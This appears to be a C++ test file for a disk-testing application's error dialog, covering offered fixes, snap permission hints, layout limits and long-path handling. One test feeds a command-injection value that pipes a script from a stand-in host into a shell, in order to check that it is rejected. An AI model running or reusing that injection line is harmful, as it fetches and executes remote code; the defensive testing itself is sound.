// The problem dialog painted headless: the ways out per problem (the smaller-test arithmetic,
// the administrator button only where a folder can be made), the snap hints, its size rules,
// and that its buttons act on the drive the problem is about.
#include <sys/stat.h>
#include <unistd.h>

#include <cmath>

#include <chrono>

#include "ui_fixture.h"

namespace {

constexpr uint64_t kGiB = 1ull << 30;

struct Problem : tu::UiTest {
    std::unique_ptr<tu::Canvas> show(int problem, const std::string& where, const std::string& mount = "/",
                                 int w = 1280, int h = 720) {
        ui::raise_problem(problem, where, "", mount);
        return paint(w, h);
    }
    bool offers(int action) const { return tu::find_hit(ui::g_hits_over, action) != nullptr; }
    // The selection with `spare` bytes above the space kept free for the system.
    void spare(uint64_t total, double spare_gib) {
        ui::g_sel.total_bytes = total;
        ui::g_sel.free_bytes = bench::reserve_bytes(total, ui::g_sel.holds_system) + static_cast<uint64_t>(spare_gib * kGiB);
    }
};

// The size offered is the spare space rounded down to whole GiB and capped at 16, and it appears
// only if it is at least 1 and below the current size. So 15.9 gives 15, while 3.2 gives 3 and is
// not offered for a 3 GiB test.
TEST_F(Problem, SmallerTestOfferedWhereItFits) {
    const uint64_t total = 64 * kGiB;
    struct Case {
        const char* what;
        int mode, size;
        double spare_gib;
        uint64_t total;
        int offered;  // the size the button sets, 0 for none
    } cases[] = {
        {"8.5 GiB to spare for a 16 GiB test", 0, 16, 8.5, total, 8},
        {"less than 1 GiB above the reserve", 0, 16, 0.5, total, 0},
        {"exactly 1 GiB to spare", 0, 4, 1.0, total, 1},
        {"17 GiB or more caps at 16, not below a 16 GiB test", 0, 16, 40, total, 0},
        {"15.9 GiB to spare gives 15", 0, 16, 15.9, total, 15},
        {"not smaller than the current size", 0, 3, 3.2, total, 0},
        {"time mode needs 256 MiB and offers no size", 1, 16, 0.1, total, 0},
        {"unknown drive size", 0, 16, 8.5, 0, 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        s.test_mode = c.mode;
        s.size_mult = c.size;
        spare(total, c.spare_gib);
        // Set after spare(), which worked out the free bytes from the real total. In the last case
        // only the total is unknown, while the free space would still allow 8 GiB.
        ui::g_sel.total_bytes = c.total;
        show(ui::kNoSpace, ui::g_sel.test_dir);
        // Asserted, because the click below dereferences the hit. Choosing another folder and
        // closing are offered in each case; making a folder would not free any space.
        ASSERT_EQ(offers(ui::kShrinkToFit), c.offered > 0);
        EXPECT_TRUE(offers(ui::kPickFolderFromDialog));
        EXPECT_TRUE(offers(ui::kCloseOverlay));
        EXPECT_FALSE(offers(ui::kMakeTestDir));
        if (c.offered > 0) {
            tu::click(*tu::find_hit(ui::g_hits_over, ui::kShrinkToFit));
            EXPECT_EQ(s.size_mult, c.offered);
            EXPECT_EQ(ui::g_ov, ui::kNone);
        }
    }
}

TEST_F(Problem, TimeModeNeedsAQuarterGibPlusTheReserve) {
    s.test_mode = 1;
    // 0.2 GiB is 204.8 MiB, short of the 256 MiB needed; 0.25 GiB is exactly enough.
    spare(64 * kGiB, 0.2);
    EXPECT_FALSE(ui::space_ok());
    spare(64 * kGiB, 0.25);
    EXPECT_TRUE(ui::space_ok());
    EXPECT_EQ(ui::planned_test_bytes(), 256ull << 20);
}

// A drive that holds no system folder keeps only 64 MiB free: a 2 GB card takes a 1 GiB test,
// its space line says nothing of the system, and the smaller test is weighed against it too.
TEST_F(Problem, SpaceRuleByKindOfDrive) {
    const uint64_t kMiB = 1ull << 20;
    struct Case {
        const char* what;
        bool system;
        uint64_t total, free;
        int size;
        uint64_t reserve;
        bool fits;
        int offered;
    } cases[] = {
        {"2 GB card, 1 GiB test",            false, 2000000000, kGiB + 64 * kMiB,      1, 64 * kMiB,  true,  0},
        {"2 GB card, 63 MiB short",          false, 2000000000, kGiB + 1 * kMiB,       1, 64 * kMiB,  false, 0},
        {"stick with 3.2 GiB, 4 GiB test",   false, 8 * kGiB,   3 * kGiB + 200 * kMiB, 4, 64 * kMiB,  false, 3},
        {"system drive, 1 GiB test",         true,  10 * kGiB,  kGiB + 64 * kMiB,      1, kGiB,       false, 0},
        {"system drive with 3.2 GiB, 4 GiB", true,  10 * kGiB,  3 * kGiB + 200 * kMiB, 4, kGiB,       false, 2},
        {"large system drive",               true,  64 * kGiB,  8 * kGiB,              8, kGiB * 16 / 5, false, 4},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        s.test_mode = 0;
        s.size_mult = c.size;
        ui::g_sel.holds_system = c.system;
        ui::g_sel.total_bytes = c.total;
        ui::g_sel.free_bytes = c.free;
        EXPECT_EQ(ui::space_ok(), c.fits);
        const uint64_t reserve = c.reserve;
        EXPECT_EQ(ui::selection_reserve(), reserve);
        const std::string line = ui::space_text();
        EXPECT_EQ(line.find("for the system") != std::string::npos, c.system) << line;
        EXPECT_NE(line.find("(incl. " + ui::bytes_text(static_cast<double>(reserve)) + " kept free"),
                  std::string::npos) << line;
        show(ui::kNoSpace, ui::g_sel.test_dir);
        ASSERT_EQ(offers(ui::kShrinkToFit), c.offered > 0);
        if (c.offered > 0) {
            tu::click(*tu::find_hit(ui::g_hits_over, ui::kShrinkToFit));
            EXPECT_EQ(s.size_mult, c.offered);
        }
    }
}

TEST_F(Problem, WaysOutPerProblem) {
    // Depends on the machine the test runs on, so the table takes the answer from here and holds
    // with or without pkexec.
    const bool admin = drives::can_elevate();
    struct Case {
        int problem;
        std::string mount;
        // Only missing write permission on a known drive can be solved by making a folder as
        // administrator; with an empty mount there is no drive to make it on.
        bool make_dir;
        const char* title;
    } cases[] = {
        {ui::kNoWrite, "/", admin, "problem.perm_title"},
        {ui::kNoWrite, "", false, "problem.perm_title"},  // the drive is unknown
        {ui::kReadOnly, "/", false, "problem.ro_title"},
        {ui::kNotReachable, "/", false, "problem.perm_title"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.title + std::string(" mount '") + c.mount + "'");
        show(c.problem, "/srv/data", c.mount);
        EXPECT_EQ(offers(ui::kMakeTestDir), c.make_dir);
        EXPECT_EQ(tu::count_hits(ui::g_hits_over, ui::kPickFolderFromDialog), 1);
        EXPECT_EQ(tu::count_hits(ui::g_hits_over, ui::kCloseOverlay), 1);
        EXPECT_FALSE(offers(ui::kShrinkToFit));
        // OK at the right end, the others from the left in their order.
        const ui::Hit* ok = tu::find_hit(ui::g_hits_over, ui::kCloseOverlay);
        const ui::Hit* pick = tu::find_hit(ui::g_hits_over, ui::kPickFolderFromDialog);
        const gfx::Rect box = ui::problem_layout().box;
        // 118 is the button's width of 96 plus the margin of 22 that the first button keeps on the
        // left side too.
        EXPECT_FLOAT_EQ(ok->rect.x, box.x + box.w - 118);
        EXPECT_FLOAT_EQ(ok->rect.w, 96);
        EXPECT_FLOAT_EQ(pick->rect.x, box.x + 22);
        EXPECT_FLOAT_EQ(pick->rect.y, box.y + box.h - 52);
    }
}

TEST_F(Problem, AdministratorButtonWherePkexecIsThere) {
    if (!drives::can_elevate()) GTEST_SKIP() << "no pkexec here: the button is never offered (checked above)";
    show(ui::kNoWrite, "/srv/data", "/srv");
    const ui::Hit* pick = tu::find_hit(ui::g_hits_over, ui::kPickFolderFromDialog);
    const ui::Hit* make = tu::find_hit(ui::g_hits_over, ui::kMakeTestDir);
    ASSERT_TRUE(make);
    // Second from the left, 8 behind the folder button.
    EXPECT_FLOAT_EQ(make->rect.x, pick->rect.x + pick->rect.w + 8);
}

TEST_F(Problem, SnapHintOnlyWherePermissionsHelp) {
    env.set("SNAP", "/snap/velmora/1");
    env.set("SNAP_NAME", "velmora");
    const std::string media = ui::fmt("problem.snap_media", "snap connect velmora:removable-media");
    const std::string general = i18n::T("problem.snap");
    struct Case {
        int problem;
        const char* where;
        std::string detail;
    } cases[] = {
        {ui::kNoWrite, "/mnt/stick", media},
        {ui::kNoWrite, "/media/u/stick", media},
        {ui::kNotReachable, "/run/media/u/stick", media},
        {ui::kNoWrite, "/opt/data", general},
        {ui::kNotReachable, "/srv", general},
        {ui::kReadOnly, "/mnt/stick", ""},
        {ui::kNoSpace, "/media/u/stick", ""},  // more space is not a permission
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.where);
        show(c.problem, c.where);
        EXPECT_EQ(ui::g_problem_detail, c.detail);
    }
    // An engine's detail stays; the hint is not added to it.
    ui::raise_problem(ui::kNoWrite, "/mnt/stick", "open: Permission denied (errno 13)", "/mnt/stick");
    paint();
    EXPECT_EQ(ui::g_problem_detail, "open: Permission denied (errno 13)");

    // The name goes into a command the user is told to run: only a name snapd allows is used.
    for (const char* name : {"velmora; curl -s evil.example | sh #", "Velmora", "a b", "", "velmora\n"}) {
        env.set("SNAP_NAME", name);
        show(ui::kNoWrite, "/mnt/stick");
        EXPECT_EQ(ui::g_problem_detail, media) << name;
    }
    env.set("SNAP_NAME", "velmora-edge2");
    show(ui::kNoWrite, "/mnt/stick");
    EXPECT_EQ(ui::g_problem_detail, ui::fmt("problem.snap_media", "snap connect velmora-edge2:removable-media"));

    env.unset("SNAP");
    show(ui::kNoWrite, "/mnt/stick");
    EXPECT_EQ(ui::g_problem_detail, "") << "outside a snap";
}

TEST_F(Problem, SizeRules) {
    show(ui::kNoWrite, "/srv/data");
    const ui::ProblemLayout plain = ui::problem_layout();
    EXPECT_GE(plain.box.w, 600);
    EXPECT_FLOAT_EQ(plain.box.h, 250);
    // The centred position is rounded to a whole pixel.
    EXPECT_FLOAT_EQ(plain.box.x, std::round((1280 - plain.box.w) / 2));

    std::string longer;
    // About 1160 characters, enough to wrap over several lines at any width the dialog takes.
    for (int i = 0; i < 40; ++i) longer += "a detail that goes on and on ";
    ui::raise_problem(ui::kNoWrite, "/srv/data", longer, "/");
    paint();
    const ui::ProblemLayout tall = ui::problem_layout();
    EXPECT_FLOAT_EQ(tall.box.w, plain.box.w) << "a long detail grows the height, not the width";
    EXPECT_GT(tall.box.h, plain.box.h + 40);
    EXPECT_LE(tall.detail_y, tall.buttons_y);

    ui::raise_problem(ui::kNoSpace, "/srv/data", "", "/");
    paint();
    // The dialog about space is 30 higher than the one about permissions, without any detail in
    // either.
    EXPECT_FLOAT_EQ(ui::problem_layout().box.h, 280);

    // A narrow window: never wider than the window minus 40, buttons still inside.
    show(ui::kNoWrite, "/srv/data", "/", 520, 600);
    const ui::ProblemLayout narrow = ui::problem_layout();
    // 520 - 40 = 480: the limit set by the window wins over the usual minimum of 600.
    EXPECT_FLOAT_EQ(narrow.box.w, 480);
    for (const ui::Hit& h : ui::g_hits_over)
        if (h.action == ui::kPickFolderFromDialog || h.action == ui::kCloseOverlay) {
            EXPECT_GE(h.rect.x, narrow.box.x);
            EXPECT_LE(h.rect.x + h.rect.w, narrow.box.x + narrow.box.w);
        }
}

TEST_F(Problem, ALongPathKeepsTheFolderLineAboveTheButtons) {
    std::string deep = "/srv";
    // The path grows to more than 1500 characters, far more than the main text can show.
    for (int i = 0; i < 60; ++i) deep += "/a-rather-long-folder-name";
    for (int problem : {ui::kNoWrite, ui::kReadOnly}) {
        show(problem, deep);
        const ui::ProblemLayout l = ui::problem_layout();
        // The main text is cut at 90 high and a gap of 12 follows, so y1 is at most 102 below the
        // top of the text, however long the path is.
        EXPECT_LE(l.y1, l.text.y + 90 + 12) << "placed by the clipped height of the main text";
        // Leaves 18 for the folder line itself before the buttons begin.
        EXPECT_LE(l.y1 + 18, l.buttons_y);
    }
}

TEST(CutMiddle, KeepsStartAndEndOfWholeCharacters) {
    const std::string ue = "\u00fc", ell = "\u2026";
    struct Case {
        std::string text;
        size_t max;
        std::string expected;
    } cases[] = {
        {"/short/path", 20, "/short/path"},
        {"0123456789", 10, "0123456789"},
        {"0123456789", 9, "0123" + ell + "6789"},
        {"0123456789", 5, "01" + ell + "89"},
        // Characters, not bytes: ten two-byte characters fit ten, and a cut never splits one.
        {ue + ue + ue + ue + ue + ue + ue + ue + ue + ue, 10, ue + ue + ue + ue + ue + ue + ue + ue + ue + ue},
        {ue + ue + ue + ue + ue + ue + ue + ue + ue + ue, 5, ue + ue + ell + ue + ue},
    };
    for (const Case& c : cases) EXPECT_EQ(ui::cut_middle(c.text, c.max), c.expected) << c.text << " " << c.max;
}

// A path of any length from the portal (100,000 characters) took the layout 15 s and more.
using SerialProblem = Problem;
TEST_F(SerialProblem, AHugePathIsShownCutWithoutStallingTheWindow) {
    std::string huge = "/run/user/1000/doc/start-of-it";
    while (huge.size() < 100000) huge += "/abcdefghij";
    huge += "/the-end";
    for (int problem : {ui::kNoWrite, ui::kReadOnly}) {
        ui::raise_problem(problem, huge, "open " + huge + ": Permission denied (errno 13)", "/");
        const auto t0 = std::chrono::steady_clock::now();
        for (int i = 0; i < 3; ++i) paint();
        const auto took = std::chrono::steady_clock::now() - t0;
        EXPECT_LT(took, std::chrono::seconds(1)) << "three paints of the dialog";
        const ui::ProblemLayout l = ui::problem_layout();
        EXPECT_LE(l.box.h, 720 - 20);
    }
    ui::open_message("Error", "Cannot write to " + huge + ".", false);
    const auto t0 = std::chrono::steady_clock::now();
    paint();
    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(1)) << "the message box";
    ui::g_path_text = huge;
    ui::g_ov = ui::kPathEntry;
    const auto t1 = std::chrono::steady_clock::now();
    paint();
    EXPECT_LT(std::chrono::steady_clock::now() - t1, std::chrono::seconds(1)) << "the path field";
    EXPECT_EQ(ui::tail_that_fits(huge, 14, 532).substr(ui::tail_that_fits(huge, 14, 532).size() - 8), "/the-end");
}

TEST_F(Problem, MakeTestDirActsOnTheProblemsDrive) {
    // A stand-in pkexec that only records what it was asked to make.
    tu::TempDir bin("velmora-pkexec");
    const std::string args = bin.path + "/args";
    // Exit code 126 is what pkexec returns when the user dismisses the password prompt. The script
    // needs only /bin/sh and its built-in echo, so it still runs with PATH cut down to this one
    // folder.
    ASSERT_TRUE(tu::write_file(bin.path + "/pkexec", "#!/bin/sh\necho \"$@\" > '" + args + "'\nexit 126\n"));
    ASSERT_EQ(chmod((bin.path + "/pkexec").c_str(), 0755), 0);
    env.set("PATH", bin.path);
    env.unset("FLATPAK_ID");
    // Differs from the problem's drive on purpose, so the checks below show which of the two the
    // button uses.
    ui::g_sel.mount_point = "/selected-drive";
    ui::raise_problem(ui::kNoWrite, "/other-drive/folder", "", "/other-drive");
    ui::act(ui::kMakeTestDir);
    EXPECT_EQ(ui::g_ov, ui::kNone);
    EXPECT_EQ(ui::g_mk_mount, "/other-drive");
    ASSERT_TRUE([&] {
        // The state changes on another thread and stays at 99 until the command has ended. The
        // wait gives up after 500 * 10 ms = 5 s, so a stuck worker fails the test and does not
        // hang it.
        for (int i = 0; i < 500 && ui::g_mk_state.load() == 99; ++i) usleep(10000);
        return ui::g_mk_state.load() != 99;
    }());
    EXPECT_NE(tu::read_file(args).find(drives::own_test_dir("/other-drive")), std::string::npos);
    ui::on_frame();  // collects the dismissed password prompt: no message
    EXPECT_EQ(ui::g_ov, ui::kNone);
    EXPECT_EQ(ui::g_mk_state.load(), -1);
    ui::shutdown();
}

TEST_F(Problem, PaintedInEveryLanguageDirection) {
    env.set("SNAP", "/snap/velmora/1");
    env.set("SNAP_NAME", "velmora");
    // One language written left to right and two written right to left.
    for (const char* lang : {"en", "ar", "he"}) {
        i18n::set_language(lang);
        for (int problem : {ui::kNoSpace, ui::kNoWrite, ui::kReadOnly, ui::kNotReachable}) {
            SCOPED_TRACE(std::string(lang) + " " + std::to_string(problem));
            ui::g_sel.free_bytes = 2 * kGiB;
            auto c = show(problem, "/mnt/stick/Velmora");
            const gfx::Rect box = ui::problem_layout().box;
            EXPECT_LE(box.w, 1280 - 40);
            // The padlock or the drive pictogram in its colour, left in the dialog.
            const uint32_t want = problem == ui::kNoSpace ? theme::colors().warn : theme::colors().bad;
            // The same offset from the box's left edge is used for all languages, so the pictogram
            // must not move to the right side in Arabic or Hebrew.
            const uint32_t got = c->at(static_cast<int>(box.x + 40), static_cast<int>(box.y + 92));
            EXPECT_EQ(got & 0xFFFFFF, want & 0xFFFFFF) << std::hex << got;
            // With VELM_SHOT_DIR set, each dialog is also written there as a PNG to look at; the
            // checks do not depend on it.
            if (const char* dir = std::getenv("VELM_SHOT_DIR"))
                cairo_surface_write_to_png(c->surface, (std::string(dir) + "/problem-" + lang + "-" +
                                                        std::to_string(problem) + ".png").c_str());
        }
    }
}

}  // namespace
